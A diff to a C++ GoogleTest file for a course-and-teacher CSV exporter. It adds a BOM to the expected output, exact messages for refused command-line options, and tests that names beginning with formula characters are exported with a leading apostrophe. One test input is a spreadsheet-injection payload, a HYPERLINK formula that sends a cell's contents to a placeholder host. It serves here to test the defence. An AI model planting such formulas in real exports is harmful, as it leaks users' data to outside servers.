@@ -1,5 +1,7 @@
 // The options outside the menu: --check and --export in process, then the program with them.
+#include <sstream>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include <gtest/gtest.h>
@@ -16,13 +18,16 @@ const char kAwkward[] =
     "功課, 一\nC\"1\n93\n-1\n許功\n"
     "無人\nC2\n94\n2\n不在\n0\n";
 
+// What a spreadsheet takes for the encoding: UTF-8.
+#define BOM "\xEF\xBB\xBF"
+
 const char kAwkwardCourses[] =
-    u8"college,unit kind,unit,course,code,year,semester,teacher,teacher listed\r\n"
+    BOM u8"college,unit kind,unit,course,code,year,semester,teacher,teacher listed\r\n"
     u8"\"A, B 學院\",學系,\"\"\"引號\"\"學系\",\"功課, 一\",\"C\"\"1\",93,-1,許功,yes\r\n"
     u8"\"A, B 學院\",學系,\"\"\"引號\"\"學系\",無人,C2,94,2,不在,no\r\n";
 
 const char kAwkwardTeachers[] =
-    u8"college,unit kind,unit,teacher,courses\r\n"
+    BOM u8"college,unit kind,unit,teacher,courses\r\n"
     u8"\"A, B 學院\",學系,\"\"\"引號\"\"學系\",許功,1\r\n"
     u8"\"A, B 學院\",學系,\"\"\"引號\"\"學系\",\" 空白 \",0\r\n";
 
@@ -43,14 +48,42 @@ TEST(Check, CountsAndNamesTheCoursesWithoutATeacher) {
             "teacher\n");
 }
 
-TEST(Export, QuotesWhereNeededInUtf8) {
-  auto school = load(kAwkward);
-  ASSERT_NE(school, nullptr);
-  std::string csv, failure;
-  ASSERT_TRUE(exportCourses(*school, csv, failure)) << failure;
-  EXPECT_EQ(csv, kAwkwardCourses);
-  ASSERT_TRUE(exportTeachers(*school, csv, failure)) << failure;
-  EXPECT_EQ(csv, kAwkwardTeachers);
+// Names that a spreadsheet would run as formulas, one for each character that starts one (a
+// tab or a CR as well), one with quotes in it; negative numbers stay numbers.
+const char kFormulas[] =
+    "S\n1\n=學院\n1\n+學系\n2\n-老師\n@老師\n3\n"
+    "=HYPERLINK(\"http://x/?d=\"&A2,\"按\")\n\tC1\n-5\n-1\n-老師\n"
+    "\r=課\n@C2\n93\n1\n@老師\n"
+    "普通\nC3\n94\n2\n+1\n0\n";
+
+const char kFormulaCourses[] =
+    BOM u8"college,unit kind,unit,course,code,year,semester,teacher,teacher listed\r\n"
+    u8"'=學院,學系,'+學系,\"'=HYPERLINK(\"\"http://x/?d=\"\"&A2,\"\"按\"\")\",'\tC1,-5,-1,'-老師,yes\r\n"
+    u8"'=學院,學系,'+學系,\"'\r=課\",'@C2,93,1,'@老師,yes\r\n"
+    u8"'=學院,學系,'+學系,普通,C3,94,2,'+1,no\r\n";
+
+const char kFormulaTeachers[] =
+    BOM u8"college,unit kind,unit,teacher,courses\r\n"
+    u8"'=學院,學系,'+學系,'-老師,1\r\n"
+    u8"'=學院,學系,'+學系,'@老師,1\r\n";
+
+TEST(Export, QuotesWhereNeededAndNeverAFormula) {
+  struct Case {
+    const char* file;
+    const char* courses;
+    const char* teachers;
+  };
+  for (const Case& c : {Case{kAwkward, kAwkwardCourses, kAwkwardTeachers},
+                        Case{kFormulas, kFormulaCourses, kFormulaTeachers}}) {
+    auto school = load(c.file);
+    ASSERT_NE(school, nullptr);
+    std::ostringstream courses, teachers;
+    std::string failure;
+    ASSERT_TRUE(exportCourses(*school, courses, failure)) << failure;
+    EXPECT_EQ(courses.str(), c.courses);
+    ASSERT_TRUE(exportTeachers(*school, teachers, failure)) << failure;
+    EXPECT_EQ(teachers.str(), c.teachers);
+  }
 }
 
 struct NotBig5 {
@@ -78,12 +111,13 @@ TEST(Export, RefusesTextThatIsNotBig5) {
   for (const NotBig5& c : cases) {
     auto school = load(c.file);
     ASSERT_NE(school, nullptr) << c.name;
-    std::string csv, failure;
+    std::ostringstream csv;
+    std::string failure;
     const bool exported =
         c.inCourses ? exportCourses(*school, csv, failure) : exportTeachers(*school, csv, failure);
     EXPECT_FALSE(exported) << c.name;
     EXPECT_EQ(failure, c.failure) << c.name;
-    EXPECT_TRUE(csv.empty()) << c.name;
+    EXPECT_TRUE(csv.str().empty()) << c.name;
   }
 }
 
@@ -107,14 +141,21 @@ TEST(Options, HelpAndUnknownOptions) {
   const Ran version = folder.runWithOptions({"--version"});
   EXPECT_EQ(version.status, 0);
   EXPECT_EQ(folded(version.out), "courses " COURSES_VERSION "\n");
-  const std::vector<std::vector<std::string>> unknown = {
-      {"--bogus"}, {"--export"}, {"--export", "rooms"}, {"--check", "--check"}};
-  for (const auto& options : unknown) {
+  const std::string exportTakes =
+      "courses: --export takes courses or teachers: --export courses, --export teachers; see "
+      "courses --help\n";
+  const std::vector<std::pair<std::vector<std::string>, std::string>> refused = {
+      {{"--bogus"}, "courses: unknown option --bogus; see courses --help\n"},
+      {{"--check", "--check"}, "courses: unknown option --check --check; see courses --help\n"},
+      {{"--export"}, exportTakes},
+      {{"--export", "rooms"}, exportTakes},
+      {{"--export", "Courses"}, exportTakes},
+  };
+  for (const auto& [options, message] : refused) {
     const Ran ran = folder.runWithOptions(options);
-    EXPECT_EQ(ran.status, 2) << options[0];
-    EXPECT_EQ(ran.out, "") << options[0];
-    EXPECT_EQ(ran.err.rfind("courses: unknown option " + options[0], 0), 0u) << ran.err;
-    EXPECT_EQ(ran.err.substr(ran.err.size() - 21), "; see courses --help\n") << ran.err;
+    EXPECT_EQ(ran.status, 2) << message;
+    EXPECT_EQ(ran.out, "") << message;
+    EXPECT_EQ(ran.err, message);
   }
   EXPECT_TRUE(folder.listing().empty());
 }
